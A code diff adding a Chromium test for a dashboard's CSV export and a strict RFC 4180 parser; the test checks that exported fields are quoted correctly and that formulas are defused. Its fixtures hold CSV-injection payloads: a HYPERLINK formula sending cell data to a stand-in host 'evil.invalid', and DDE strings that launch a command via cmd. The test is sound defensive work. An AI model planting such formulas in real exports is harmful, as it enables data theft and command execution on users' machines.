@@ -453,6 +453,42 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
     ].join('\n'));
   });
 
+  test('CSV export writes RFC 4180 fields and defuses formulas', async (t) => {
+    const hostile = [
+      record({ nsapp: '=HYPERLINK("http://evil.invalid/?x="&A1,"click")', status: 'failed', os_type: '@SUM(1+1)*cmd|\' /C calc\'!A0',
+        os_version: '+1+1', type: '-2+3', method: '=cmd|\' /C calc\'!A0', core_count: 2, exit_code: 1,
+        error: 'said "no"\r\nthen, a second line', pve_version: '\t8.2' }),
+      record({ nsapp: '\rcr-first', status: 'sucess', os_version: 'a "quoted" value', error: 'line\nfeed', pve_version: 'x=1' }),
+      record({ nsapp: 'plain', status: 'installing', os_version: '12', ram_size: 2048 }),
+    ];
+    const { page } = await openDashboard(t, { dashboard: dashboardData({ recent_records: hostile }), records: recordsPage([]) });
+    await waitText(page, '#pageInfo', 'Page 1 of 1 (0 total)');
+    const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
+    const csv = fs.readFileSync(await download.path(), 'utf8');
+
+    const columns = ['nsapp', 'status', 'os_type', 'os_version', 'type', 'method', 'core_count', 'ram_size', 'disk_size',
+      'exit_code', 'error', 'pve_version'];
+    // What a spreadsheet should show: the text itself (commas as semicolons), with an apostrophe
+    // before a leading formula character; numbers unchanged, empty and zero values empty.
+    const shown = (value) => {
+      if (value === undefined || value === null || value === '' || value === 0) return '';
+      const text = String(value).replace(/,/g, ';');
+      return typeof value === 'string' && /^[=+\-@\t\r]/.test(text) ? `'${text}` : text;
+    };
+    const rows = parseCsv(csv);
+    assert.equal(rows.length, 1 + hostile.length, csv);
+    assert.deepEqual(rows[0], ['App', 'Status', 'OS Type', 'OS Version', 'Type', 'Method', 'Cores', 'RAM (MB)', 'Disk (GB)',
+      'Exit Code', 'Error', 'PVE Version']);
+    hostile.forEach((r, i) => assert.deepEqual(rows[i + 1], columns.map((c) => shown(r[c])), `row ${i + 1}`));
+    // Spot checks, independent of the helper above.
+    assert.equal(rows[1][0], `'=HYPERLINK("http://evil.invalid/?x="&A1;"click")`);
+    assert.equal(rows[1][10], 'said "no"\r\nthen; a second line');
+    assert.equal(rows[1][11], "'\t8.2");
+    assert.equal(rows[2][0], "'\rcr-first");
+    assert.equal(rows[2][11], 'x=1');
+    assert.ok(!csv.endsWith('\n'));
+  });
+
   test('CSV export without records only says so', async (t) => {
     const { page } = await openDashboard(t, { dashboard: emptyDashboard(), records: recordsPage([]) });
     await waitText(page, '#pageInfo', 'Page 1 of 1 (0 total)');
@@ -585,6 +621,53 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
 });
 
 // Polls `condition` (a function of test state outside the page) for up to 10 seconds.
+// A strict RFC 4180 reader: fields separated by commas, records by LF or CRLF; a field is
+// either quoted (inner quotes doubled, may hold commas and line ends) or holds no quote, CR or
+// LF at all. Anything else fails the test.
+function parseCsv(text) {
+  const rows = [];
+  let row = [];
+  let i = 0;
+  for (;;) {
+    let field = '';
+    if (text[i] === '"') {
+      i += 1;
+      for (;;) {
+        const quote = text.indexOf('"', i);
+        assert.ok(quote >= 0, `unterminated quoted field in ${JSON.stringify(text)}`);
+        field += text.slice(i, quote);
+        i = quote + 1;
+        if (text[i] !== '"') break;
+        field += '"';
+        i += 1;
+      }
+    } else {
+      while (i < text.length && text[i] !== ',' && text[i] !== '\n' && text[i] !== '\r') {
+        assert.notEqual(text[i], '"', `a quote inside an unquoted field at ${i} of ${JSON.stringify(text)}`);
+        field += text[i];
+        i += 1;
+      }
+    }
+    row.push(field);
+    if (i >= text.length) {
+      rows.push(row);
+      return rows;
+    }
+    if (text[i] === ',') {
+      i += 1;
+      continue;
+    }
+    if (text[i] === '\r') {
+      assert.equal(text[i + 1], '\n', `a bare CR at ${i} of ${JSON.stringify(text)}`);
+      i += 1;
+    }
+    assert.equal(text[i], '\n', `field ends in ${JSON.stringify(text[i])} at ${i} of ${JSON.stringify(text)}`);
+    i += 1;
+    rows.push(row);
+    row = [];
+  }
+}
+
 async function waitFor(condition, describe = () => '') {
   const deadline = Date.now() + 10000;
   while (!condition()) {
